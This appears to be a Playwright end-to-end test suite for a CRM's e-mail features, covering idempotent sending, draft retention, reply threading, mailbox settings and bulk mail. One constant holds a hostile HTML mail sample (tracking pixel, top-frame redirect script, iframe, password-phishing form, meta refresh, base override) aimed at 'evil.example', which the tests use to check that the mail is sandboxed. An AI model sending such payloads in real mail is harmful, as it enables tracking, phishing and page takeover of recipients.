/*
 * Drives the mail pages in a browser against a running backend, and compares what the page shows
 * with what lies in the store. The store is also the way to set things up: mails are put in as if
 * they had come, and records are changed or removed while a page that uses them is open. What the
 * browser causes in the backend takes a moment, so the store is polled after a press or read once
 * the page has confirmed. Three themes run through the tests: a mail leaves once, an unfinished
 * mail is kept until its writer gives it up, and the content of a foreign mail cannot act.
 */
import type { Page } from '@playwright/test'
import { Contacts } from 'backend/contacts/kinds'
import { demoTenant } from 'backend/demo/people'
import { EmailTemplates } from 'backend/messaging/kinds'
import { EmailBodies, putEmail, SentEmails } from 'backend/platform/correspondence'
import type { PutEntry } from 'backend/platform/entries'
import { Tenants, Users } from 'backend/platform/kinds'
import { ReceivedEmailRecord } from 'model/messaging/messages'
import { escapeHtml } from 'model/platform/mergeCodes'
import { clean } from 'model/platform/schema'
import { type App, expect, losingAnswers, test } from './app'

/** Two mails of demo's newest are unread: this contact has written one of them. */
const hecer = {
  card: '/contact/demoContact258',
  name: 'Həcər Sadıqzadə',
  address: 'hecer.sadiqzade@bulluraqro.example',
}

/**
 * A word of the subject is enough: "Noyabr" finds "Noyabr sifarişi". The result is a list, so that
 * a caller can also prove that no second copy has left.
 */
const sentBy = ({ backend: { store } }: App, subject: string) =>
  store.entries(SentEmails, demoTenant).newest({ text: subject }, 0, 9)
/**
 * The text of a mail is stored apart from the mail, under the same id, so the id of what sentBy
 * finds leads to its html.
 */
const bodyOf = ({ backend: { store } }: App, id = '') => store.entries(EmailBodies, demoTenant).get(id)?.html
/**
 * Without exact the name would match as a part, and links or buttons such as "Send email" or "Send
 * to 12 addresses" could be meant as well.
 */
const send = (page: Page) => page.getByRole('button', { name: 'Send', exact: true }).click()

test('a mail from a card, with template and file, leaves once though its answer got lost', async ({ app }) => {
  const page = await app.signIn('demo')
  // Gives a switch: after loseAnswers(true) the backend still does what it is asked, but the page
  // does not hear of it.
  const loseAnswers = await losingAnswers(page)
  await page.goto(hecer.card)
  await page.getByRole('tab', { name: 'E-mail' }).first().click()
  const text = page.getByRole('textbox', { name: 'Text' })
  // Waits for the signature, since the click and the paste below depend on where it stands.
  await expect(text).toContainText('Sincerely, ')
  await page.getByLabel('Subject').fill('Half written')
  // Goes to another page within the app and back. The card then opens anew, so the tab has to be
  // pressed again before the subject can be compared.
  await page.getByRole('link', { name: 'Companies', exact: true }).click()
  await expect(page).toHaveURL(/companies/)
  await page.goBack()
  await page.getByRole('tab', { name: 'E-mail' }).first().click()
  await expect(page.getByLabel('Subject')).toHaveValue('Half written')
  // Into the white below the signature.
  await text.click({ position: { x: 300, y: 150 } })
  await page.keyboard.type('Salam ')
  // Sends a made-up paste event, so the test does not depend on the clipboard of the machine. The
  // function runs in the browser, hence location.origin is the address of the app itself and the
  // four links point into it.
  await text.evaluate(field => {
    const clipboardData = new DataTransfer()
    const links = ['/cdn/storage/plan?xmtok=key', '/form/edit/tea', '/form/tea?by=a/b', '/pay/tea'].map(
      path => `<a href="${location.origin}${path}">${path}</a>`,
    )
    clipboardData.setData('text/html', links.join(' '))
    field.dispatchEvent(new ClipboardEvent('paste', { clipboardData, bubbles: true }))
  })
  // What was pasted stands behind the typed word and before the signature, so it went in at the
  // caret and replaced nothing.
  await expect(text).toHaveText(/^Salam .* \/pay\/teaSincerely, /)
  // Of the four pasted links two stay links. The storage path with its key and the page for
  // editing a form are no longer links in the mail.
  await expect(text.locator('a')).toHaveText(['/form/tea?by=a/b', '/pay/tea'])
  const [template] = app.find(EmailTemplates, { name: 'Kommersiya təklifi' })
  await page.getByLabel('Template').selectOption(template!._id)
  // The editor keeps the merge code as it is. The name takes its place when the mail is sent,
  // which the check of the stored body further down relies on.
  await expect(text).toContainText('!contact.name')
  await page.locator('#emailFiles').setInputFiles({ name: 'plan.pdf', mimeType: '', buffer: Buffer.from('%PDF-1.4') })
  await page.getByLabel('To', { exact: true }).fill('not an address')
  await page.getByLabel('Subject').fill('Noyabr sifarişi')
  // The first attempt has to fail: the message names the wrong entry, and the form keeps
  // everything else, so only that entry is removed before the next attempt.
  await send(page)
  await expect(page.getByText('(not an address)')).toBeVisible()
  await page.getByRole('button', { name: 'Delete: not an address' }).click()
  // Neither Enter nor a comma follows, so pressing "Send" has to take up the address that is still
  // in the field.
  await page.getByRole('combobox', { name: 'To', exact: true }).fill('typed@tea.example')

  loseAnswers(true)
  await send(page)
  // Waits until the mail is stored, and only then is the backend stopped. If it stopped earlier,
  // the mail might never have arrived, and a single mail at the end would prove nothing about
  // repeats.
  await expect.poll(() => sentBy(app, 'Noyabr')).toHaveLength(1)
  await app.stopBackend()
  await expect(page.getByText(/The connection was lost/)).toBeVisible()
  const [contact] = app.find(Contacts, { contactname: hecer.name })
  // The contact changes between the sending and the return of the backend. A repeat that meets
  // other data than the first attempt must still not become a second mail.
  app.put(Contacts, { ...contact!, emails: contact!.emails.slice(0, 1) })
  // Has to come before the backend starts, or the answer that the page is waiting for would get
  // lost again.
  loseAnswers(false)
  await app.startBackend(page)
  // Nobody has pressed "Send" again: the page finds out by itself, once the connection is back,
  // how its mail has fared.
  await expect(page.getByText('The email is on its way')).toBeVisible()
  await expect(text).toContainText('Sincerely, ')
  // getByText does not look at what is typed in an input, so the address has become an entry of
  // its own, and it stays there for the next mail.
  await expect(page.locator('#sendEmail').getByText('typed@tea.example')).toBeVisible()
  // Anything in others would be a second copy of the same mail.
  const [mail, ...others] = sentBy(app, 'Noyabr')
  expect(others).toEqual([])
  expect(mail).toMatchObject({
    emailTo: expect.arrayContaining([hecer.address]),
    fileAttachments: [expect.any(String)],
  })
  expect(bodyOf(app, mail?._id)).toContain(`Salam, ${hecer.name}!`)

  // The card has two tabs of this name. The first one, used above, holds the form; the last one
  // lists the mails.
  await page.getByRole('tab', { name: 'E-mail' }).last().click()
  await page.getByRole('button', { name: 'Sent', exact: true }).click()
  await expect(page.getByRole('listitem').filter({ hasText: 'Noyabr sifarişi' })).toContainText('Sent')
})

/** A mail comes as from the mail server. */
function receive({ backend: { store } }: App, subject: string, html: string, userId = 'demoUserdemo') {
  // The message id is made from the subject, so "Sifariş" gets "<Sifariş>", which the test of
  // answers expects as a reference. Mails in one test therefore need different subjects. With the
  // default userId the mail belongs to the demo user; with demoTenant it belongs to the mailbox of
  // the whole tenant.
  const email = clean(ReceivedEmailRecord, {
    userId,
    syncedAddress: 'demo@tolvan.example',
    messageId: `<${subject}>`,
    subject,
    html,
    from: [{ address: hecer.address, name: hecer.name }],
    to: [{ address: 'demo@tolvan.example' }],
  })
  // putEmail is handed the way to write and decides itself what to store. One transaction around
  // it keeps a reader from seeing a mail that is stored by half.
  const put: PutEntry = (kind, entry) => store.database.put(store.entries(kind, demoTenant), entry)
  store.database.transaction(() => putEmail(email, put))
}

/**
 * Holds several ways in which a mail could reach out or take over the window: a picture that
 * reports the reading, a link aimed at the whole window, a script, a frame, a form that asks for a
 * password, a refresh and a changed base. All of them name one host, so a single route can catch
 * the requests.
 */
const hostile = `<p>Salam!<img src="https://evil.example/read.gif"> <a href="https://evil.example/" target="_top">Read more</a></p>
  <script>top.location = 'https://evil.example/'</script><iframe src="https://evil.example/"></iframe>
  <form action="https://evil.example/"><input name="password"><button>Sign in</button></form>
  <meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">`

test('a mail that has just come can be read but does nothing; its answer waits while somebody looks elsewhere', async ({
  app,
}) => {
  const page = await app.signIn('demo')
  await page.goto('/inbox')
  await expect(page.getByRole('heading', { name: 'Inbox (2)' })).toBeVisible()
  // Collects the paths asked of the foreign host. The route is in place before the mail comes, so
  // an early request would be noted too; it is answered here and does not reach the network.
  const asked: string[] = []
  await page.route('https://evil.example/**', route => {
    asked.push(new URL(route.request().url()).pathname)
    return route.fulfill({ status: 404 })
  })
  receive(app, 'Təcili', hostile)
  // Nobody reloads: 2 unread and the new one make 3 as soon as the open page hears of it.
  await expect(page.getByRole('heading', { name: 'Inbox (3)' })).toBeVisible()
  // A click would still be for the mail that stood there before.
  await page.getByRole('link', { name: 'Təcili' }).press('Enter')
  const email = page.frameLocator('iframe')
  await expect(email.getByText('Salam!')).toBeVisible()
  // The mail brought a "Sign in" button with its form, and that is not shown.
  await expect(email.getByRole('button')).toHaveCount(0)
  // Had the script or the refresh worked, the window would be at the foreign host with the path
  // "/".
  expect(new URL(page.url()).pathname).toBe('/inbox')
  await expect(page).toHaveTitle(/Təcili/)
  // Its sender learns that it was read only from whoever wants to see his pictures.
  await page.getByRole('button', { name: 'Show pictures' }).click()
  // Exactly the picture is asked for. The frame and the refresh would have added "/" to the list.
  await expect.poll(() => asked).toEqual(['/read.gif'])

  await page.getByRole('button', { name: 'Reply', exact: true }).click()
  await expect(page.getByText(hecer.address)).toBeVisible()
  // One writes at once.
  await expect(page.locator('#emailHtml')).toBeFocused()
  await page.getByLabel('Subject').fill('Re: Təcili')
  // The count is back at 2, since opening the new mail has made it a read one.
  await page.getByRole('link', { name: 'Inbox 2' }).click()
  await expect(page).toHaveTitle(/^Inbox/)
  // Typed without the special letters, this still finds "Qiymət siyahısı". That "Təcili"
  // disappears shows that the search has taken effect before a link is pressed.
  await page.getByLabel('Find an email').fill('qiymet siyah')
  await expect(page.getByRole('link', { name: 'Təcili' })).toBeHidden()
  await page.getByRole('link', { name: 'Qiymət siyahısı' }).first().click()
  // There is one unfinished mail at a time here, so answering another one would replace it.
  // "Cancel" keeps the first, and its subject is still there under "Send email".
  await page.getByRole('button', { name: 'Reply', exact: true }).click()
  await expect(page.getByText('What you have typed here will be lost.')).toBeVisible()
  await page.getByRole('button', { name: 'Cancel' }).click()
  await page.getByRole('link', { name: 'Send email' }).click()
  await expect(page).toHaveTitle(/^Send email/)
  await expect(page.getByLabel('Subject')).toHaveValue('Re: Təcili')
  await send(page)
  await expect.poll(() => sentBy(app, 'Re: Təcili')).toMatchObject([{ emailTo: [hecer.address], sent: 1 }])
})

test('each answer names its mail and leaves from where that came to; whoever writes on to the same people begins something new', async ({
  app,
}) => {
  const page = await app.signIn('demo')
  // The tenant in place of a user makes this a mail to the shared mailbox. The answers have to
  // leave from there and not from the writer's own one.
  receive(app, 'Sifariş', '<p>Nə vaxt çatar?</p>', demoTenant)
  // The link is matched by its beginning, since the number of unread mails follows the word and
  // changes between the calls.
  const answer = async () => {
    await page.getByRole('link', { name: /^Inbox/ }).click()
    await page.getByRole('link', { name: 'Sifariş', exact: true }).click()
    await page.getByRole('button', { name: 'Reply', exact: true }).click()
    await expect(page.getByLabel('From', { exact: true })).toHaveValue('1')
  }
  // Sends one mail and compares the two fields that matter. Called without references it expects
  // none. The list has to hold exactly one mail, so each call needs a subject of its own.
  const write = async (subject: string, references?: string[]) => {
    await page.getByLabel('Subject').fill(subject)
    await send(page)
    const left = { references, mailbox: demoTenant }
    await expect
      .poll(() => sentBy(app, subject).map(({ references, mailbox }) => ({ references, mailbox })))
      .toEqual([left])
    // An empty subject means that the form is ready for the next mail. Filling it earlier could
    // have the new subject wiped.
    await expect(page.getByLabel('Subject')).toHaveValue('')
  }
  await page.goto('/inbox')
  // The editor arrives while its writer is at the subject already.
  await page.route('**/Editor-*.js', async route => {
    // The script of the editor is held back until the subject has the focus, so the editor is
    // certain to appear after it.
    await page.getByLabel('Subject').focus()
    await route.continue()
  })
  await answer()
  await expect(page.locator('#emailHtml')).toBeVisible()
  // What takes the focus as it appears has done so by the next frame.
  await page.evaluate(() => new Promise(done => setTimeout(() => requestAnimationFrame(done))))
  await expect(page.getByLabel('Subject')).toBeFocused()
  await write('Sabah', ['<Sifariş>'])
  // Written in the form that the answer has left behind. The people stay, but the tie to the mail
  // that was answered must be gone, so no references are expected.
  await write('Yeni kataloq')
  await answer()
  await write('Bu axşam', ['<Sifariş>'])
})

test('a mail that is being written waits while its writer looks at a folder, and while nobody can send it', async ({
  app,
}) => {
  const page = await app.signIn('demo')
  const subject = page.getByLabel('Subject')
  await page.goto('/inbox')
  await page.getByRole('link', { name: 'Send email' }).click()
  await subject.fill('Half written')
  await page.getByRole('link', { name: 'Sent', exact: true }).click()
  await expect(subject).toBeHidden()
  // A mail could leave through the user's own mailbox or that of the tenant, so both have to lose
  // their settings before nobody can send.
  for (const user of app.find(Users, { username: 'demo' })) app.put(Users, { ...user, email_settings: undefined })
  for (const tenant of app.find(Tenants, { _id: demoTenant }))
    app.put(Tenants, { ...tenant, email_settings: undefined })
  await page.getByRole('link', { name: 'Send email' }).click()
  await expect(page.getByText(/^No mailbox is connected/)).toBeVisible()
  // The notice stands beside the unfinished mail and does not take its place.
  await expect(subject).toHaveValue('Half written')
})

test('a mail to ticked people waits while its dialog is closed, and on other pages; "Close" throws it away', async ({
  app,
}) => {
  const page = await app.signIn('manager')
  const dialog = page.getByRole('dialog')
  const subject = dialog.getByLabel('Subject')
  async function write() {
    // The first checkbox in the rows is passed over, as it is not that of a person. On a row that
    // is ticked already check() does nothing, so write can be called again and again with the same
    // selection.
    await page.getByRole('row').getByRole('checkbox').nth(1).check()
    await page.getByRole('toolbar').getByRole('button', { name: 'Send email' }).click()
  }
  await page.goto('/contacts')
  await write()
  // The mailboxes are known only after the dialog has opened.
  await expect(subject).toBeFocused()
  await subject.fill('Half written')
  await page.keyboard.press('Escape')
  await expect(dialog).toBeHidden()
  await write()
  await expect(subject).toHaveValue('Half written')
  // The comma ends the address and makes it an entry.
  await dialog.getByLabel('To', { exact: true }).fill('typed@tea.example,')
  await subject.press('Escape')
  await page.getByRole('row').getByRole('checkbox').nth(2).check()
  await write()
  await expect(subject).toHaveValue('Half written')
  // Another person has been ticked in the meantime. The text survives that, but the receivers are
  // taken afresh from the ticked rows, so an address typed for the earlier selection is gone.
  await expect(dialog.getByText('typed@tea.example')).toBeHidden()
  await page.keyboard.press('Escape')
  await page.getByRole('link', { name: 'Companies', exact: true }).click()
  await page.getByRole('link', { name: 'Contacts', exact: true }).click()
  await write()
  await expect(subject).toHaveValue('Half written')
  // Escape has kept the text until now, while this button gives it up, so the next dialog begins
  // empty.
  await dialog.getByRole('button', { name: 'Close' }).last().click()
  await write()
  await expect(subject).toHaveValue('')
})

test('what is written on a card stays though a colleague deletes the record', async ({ app }) => {
  const page = await app.signIn('demo')
  const colleague = await app.signIn('manager')
  // Both have the card open before the record goes. The colleague has typed nothing and gets "Page
  // not found", while the writer keeps the card and is told that the record is gone.
  for (const each of [page, colleague]) await each.goto(hecer.card)
  await page.getByRole('tab', { name: 'E-mail' }).first().click()
  await page.getByLabel('Subject').fill('Half written')
  app.remove(Contacts, app.find(Contacts, { contactname: hecer.name }))
  await expect(colleague.getByText('Page not found')).toBeVisible()
  await expect(page.getByText('This record is gone')).toBeVisible()
  await expect(page.getByLabel('Subject')).toHaveValue('Half written')
  await page.getByRole('link', { name: 'Companies', exact: true }).click()
  // Elsewhere a draft waits on its card. This card cannot be opened again, so leaving it asks
  // first.
  await expect(page.getByText('What you have typed here will be lost.')).toBeVisible()
})

test('an own mailbox is given up, and another one connected by allowing us in', async ({ app }) => {
  const page = await app.signIn('demo')
  await page.goto('/emailSettings')
  await page.getByRole('button', { name: 'Delete', exact: true }).click()
  await page.getByRole('dialog').getByRole('button', { name: 'Delete' }).click()
  const address = page.getByLabel('E-mail address')
  // The address can be typed only after the old mailbox is gone; with a connected mailbox the
  // field is disabled, as the end of the test shows.
  await expect(address).toBeEnabled()
  await address.fill('aytan@tea')
  await address.press('Enter')
  await expect(page.getByText('E-mail address has a wrong format')).toBeVisible()
  await address.fill('aytan@tea.example')
  // A complete address brings up the server fields. They stay when the address becomes incomplete
  // again during a correction, so they do not jump while somebody types.
  await expect(page.getByLabel('SMTP server')).toBeVisible()
  await address.fill('aytan@tea')
  await expect(page.getByLabel('SMTP server')).toBeVisible()
  // Gmail is recognised despite the capital letters. Access is allowed there instead of typing a
  // server, and the address is later shown as it was typed.
  await address.fill('Aytan@Gmail.com')
  await expect(page.getByLabel('SMTP server')).toBeHidden()
  await page.getByRole('button', { name: 'Allow access' }).click()
  await page.locator('#allow').click()
  await expect(page.getByText('Mailbox connected')).toBeVisible()
  await expect(page).toHaveURL(/emailSettings\?tab=private$/)
  await expect(address).toHaveValue('Aytan@Gmail.com')
  await expect(address).toBeDisabled()
})

test('all who are ticked get a mail each, with their own names', async ({ app }) => {
  const page = await app.signIn('demo')
  await page.goto('/contacts')
  await page.getByRole('checkbox', { name: 'Select all' }).check()
  await page.getByRole('button', { name: 'Send email' }).click()
  const dialog = page.getByRole('dialog')
  await dialog.getByLabel('To', { exact: true }).fill('typed@tea.example,')
  const [template] = app.find(EmailTemplates, { name: 'Kommersiya təklifi' })
  await dialog.getByLabel('Template').selectOption(template!._id)
  await dialog.getByLabel('Subject').fill('Yeni il')
  const button = dialog.getByRole('button', { name: /^Send to \d+ addresses/ })
  // The button itself says how many mails will leave, and the store is compared with that number.
  // If no number were found, count would be 0 or NaN and the next check would fail.
  const count = Number(/\d+/.exec((await button.textContent()) ?? '')?.[0])
  expect(count).toBeGreaterThan(10)
  await button.click()
  await expect(dialog).toBeHidden()
  await expect(page.getByRole('toolbar', { name: /selected/ })).toBeHidden()
  const { store } = app.backend
  const mails = store.entries(SentEmails, demoTenant).newest({ text: 'Yeni il' }, 0, 500)
  expect(mails).toHaveLength(count)
  for (const { _id, receiverIds = [] } of mails) {
    // A typed address has no contact behind it, so a blank stands in for the name and the body is
    // expected to read "Salam,  !" with two spaces. Names of contacts are escaped, because the
    // body is html.
    const name = store.table(Contacts, demoTenant).get(receiverIds[0] ?? '')?.contactname ?? ' '
    expect(bodyOf(app, _id)).toContain(`Salam, ${escapeHtml(name)}!`)
  }
})
